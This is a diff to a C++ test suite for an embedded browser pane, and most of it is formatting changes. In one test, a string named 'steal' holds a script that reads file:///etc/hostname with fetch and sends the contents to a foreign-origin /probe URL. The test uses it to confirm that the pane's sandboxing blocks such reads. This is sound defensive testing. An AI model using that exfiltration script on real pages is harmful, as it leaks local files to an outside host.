@@ -54,9 +54,10 @@ protected:
         dir_ = fs::temp_directory_path() / ("tavrix-pane-" + std::to_string(::getpid()));
         fs::create_directories(dir_);
         peer_.server.Get("/page", [](const httplib::Request&, httplib::Response& res) {
-            res.set_content("<html><head><title>Served</title></head><body><p>from the peer</p>"
-                            "<a href='/other'>Other</a></body></html>",
-                            "text/html");
+            res.set_content(
+                "<html><head><title>Served</title></head><body><p>from the peer</p>"
+                "<a href='/other'>Other</a></body></html>",
+                "text/html");
         });
         peer_.server.Get("/other", [](const httplib::Request&, httplib::Response& res) {
             res.set_content("<html><head><title>Other</title></head><body>other</body></html>", "text/html");
@@ -155,6 +156,7 @@ TEST_F(BrowserPaneTest, ANavigationThatCutsALoadShortIsCompleteOnlyWhenItsOwnPag
         bool waitForFirst;
         bool twice = false;
     };
+    // clang-format off
     const std::vector<Case> cases = {
         {"/slow", "/other", "other", true},
         {"/slow", "/moved", "other", true},
@@ -164,6 +166,7 @@ TEST_F(BrowserPaneTest, ANavigationThatCutsALoadShortIsCompleteOnlyWhenItsOwnPag
         {"/page", "/other", "other", false},
         {"/slow", "about:<html><body>inline</body></html>", "inline", true},
     };
+    // clang-format on
     for (const Case& c : cases) {
         SCOPED_TRACE(c.first + " then " + c.second);
         ASSERT_TRUE(load("about:blank"));
@@ -251,7 +254,9 @@ TEST_F(BrowserPaneTest, APaneMadeWhenNeededHoldsNoViewUntilAskedAndLetsItGo) {
     // The folder trusted before the view existed: its pages run no script and reach no other site.
     const std::string foreign = "http://localhost:" + peer_.url("").substr(peer_.url("").rfind(':') + 1);
     std::ofstream((own / "TEMP.htm").string()) << "<html><head><title>Own</title></head><body><script>"
-                                                  "document.title='ran'</script><img src='" << foreign << "/probe'>"
+                                                  "document.title='ran'</script><img src='"
+                                               << foreign
+                                               << "/probe'>"
                                                   "</body></html>";
     const std::size_t before = heard.completed.size();
     lazy.navigate((own / "TEMP.htm").string());
@@ -350,8 +355,7 @@ TEST_F(BrowserPaneTest, HooksOffLetThePageGoOnWithoutAsking) {
 }
 
 TEST_F(BrowserPaneTest, ANewWindowRequestCanBeCancelledOrAllowed) {
-    std::string html = "<html><body><a id=t target=_blank href='" + peer_.url("/other") +
-                       "'>popup</a></body></html>";
+    std::string html = "<html><body><a id=t target=_blank href='" + peer_.url("/other") + "'>popup</a></body></html>";
     ASSERT_TRUE(load(writePage("popup.htm", html)));
 
     listener_.allowNewWindow = false;
@@ -365,7 +369,8 @@ TEST_F(BrowserPaneTest, ANewWindowRequestCanBeCancelledOrAllowed) {
     runScript("document.getElementById('t').click()");
     ASSERT_TRUE(test::waitFor([&] { return pane_->popups().size() == 1; }));
     ASSERT_TRUE(pane_->popups().front());
-    EXPECT_TRUE(test::waitFor([&] { return pane_->popups().front()->url().toString().toStdString() == peer_.url("/other"); }));
+    EXPECT_TRUE(
+        test::waitFor([&] { return pane_->popups().front()->url().toString().toStdString() == peer_.url("/other"); }));
 }
 
 // What a page may reach: the program's own pages (in the trusted folder) show
@@ -387,21 +392,27 @@ TEST_F(BrowserPaneTest, OwnPagesRunNoScriptAndLoadOnlyTheFolderAndTheServer) {
     pane_->trustLocalFolder(own.string(), peer_.url(""));
     // The same peer under another name is another origin: the "foreign" site.
     const std::string foreign = "http://localhost:" + peer_.url("").substr(peer_.url("").rfind(':') + 1);
-    const std::string steal = "<script>document.title='ran';fetch('file:///etc/hostname').then(r=>r.text())"
-                              ".then(t=>fetch('" + foreign + "/probe?'+t));fetch('" + foreign + "/probe')</script>";
-    const std::string body = steal + "<img src='" + foreign + "/probe'><img src='file:///etc/hostname'>"
-                             "<img src='" + peer_.url("/server.png") + "'><b>text</b>";
+    const std::string steal =
+        "<script>document.title='ran';fetch('file:///etc/hostname').then(r=>r.text())"
+        ".then(t=>fetch('" +
+        foreign + "/probe?'+t));fetch('" + foreign + "/probe')</script>";
+    const std::string body = steal + "<img src='" + foreign +
+                             "/probe'><img src='file:///etc/hostname'>"
+                             "<img src='" +
+                             peer_.url("/server.png") + "'><b>text</b>";
 
-    std::ofstream((own / "TEMP.htm").string()) << "<html><head><title>Own</title></head><body>" << body << "</body></html>";
+    std::ofstream((own / "TEMP.htm").string())
+        << "<html><head><title>Own</title></head><body>" << body << "</body></html>";
     ASSERT_TRUE(load((own / "TEMP.htm").string()));
     ASSERT_TRUE(test::waitFor([&] { return serverImages > 0; }));
-    EXPECT_EQ(pane_->locationName(), "Own");  // the page's script did not run
+    EXPECT_EQ(pane_->locationName(), "Own");    // the page's script did not run
     const DomDocument doc = pane_->document();  // the program's own queries still do
     ASSERT_TRUE(doc.available);
     EXPECT_EQ(doc.images.size(), 3u);
 
     // A local page elsewhere runs its script but reaches nothing.
-    ASSERT_TRUE(load(writePage("saved.htm", "<html><head><title>Saved</title></head><body>" + body + "</body></html>")));
+    ASSERT_TRUE(
+        load(writePage("saved.htm", "<html><head><title>Saved</title></head><body>" + body + "</body></html>")));
     ASSERT_TRUE(test::waitFor([&] { return pane_->locationName() == "ran"; }));
     test::waitFor([] { return false; }, 500);
     EXPECT_EQ(probes, 0);
